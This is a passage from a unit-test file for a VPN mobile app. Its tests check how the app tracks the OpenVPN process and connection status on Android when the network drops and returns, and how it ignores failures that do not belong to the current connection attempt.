  });

  it('on Android reaches the offline state with the OpenVPN process still running, and returns', async () => {
    setUp({}, 'Android');
    await home.pressConnect();
    await advance(100);
    expect(global()).toMatchObject({ status: 'connected', openVpnIsRunning: true });

    platform.network.setType('none');
    await advance(5_000);
    // openVpnIsRunning and status are separate facts: the process lives on without a network,
    // while the status drops after the 5 s wait.
    expect(global()).toMatchObject({
      status: 'disconnected',
      connectionType: 'none',
      openVpnIsRunning: true,
      wasConnected: true,
    });
    // Going offline makes the app neither disconnect nor dial, so the running process can pick the
    // connection up again when the network returns.
    expect(tunnelCalls()).toEqual(['connect']);
    expect(logText()).toContain('OpenVPN: Network unreachable');

    platform.network.setType('wifi');
    await advance(100);
    expect(global()).toMatchObject({ status: 'connected', connectionType: 'wifi', openVpnIsRunning: true });
    await home.pressDisconnect();
    await advance(0);
    expect(global().openVpnIsRunning).toBe(false);
  });

  it('reports the OpenVPN process state on Android', () => {
    setUp({}, 'Android');
    platform.vpn.emit('OpeVPNIsRunning', { isRunning: true });
    expect(global().openVpnIsRunning).toBe(true);
  });

  it('reads the native status and the network type on demand', async () => {
    setUp();
    platform.vpn.setStatus('reconnecting');
    platform.network.setType('cellular');
    // Reads both straight from the platform, so even the network type is there without a step of
    // the clock.
    await store.dispatch(updateConnectionStatus());
    expect(global()).toMatchObject({ status: 'reconnecting', connectionType: 'cellular' });
  });
});

describe('a failure that does not belong to the current attempt', () => {
  it('is ignored: no count, no disconnect, no retry', async () => {
    setUp();
    // No press came before, so there is no attempt this failure could belong to.
    await store.dispatch(onConnectionFailed(null, null, global().servers, FREE_ACCOUNT, 0, null));
    await advance(10_000);
    expect(tunnelCalls()).toEqual([]);
    expect(global().failedConnectionCount).toBe(0);
  });

  it('after a Disconnect, the home does not report it at all', async () => {
    setUp();
    platform.vpn.scriptConnect('hang');
    await home.pressConnect();
    await advance(10);
    await store.dispatch(startDisconnect());
    // Ten seconds give the hung attempt time to end; still there is just the one disconnect made
    // by the user.
    await advance(10_000);
    expect(global().disableReconnect).toBe(true);
    expect(tunnelCalls()).toEqual(['connect', 'disconnect']);
  });
});
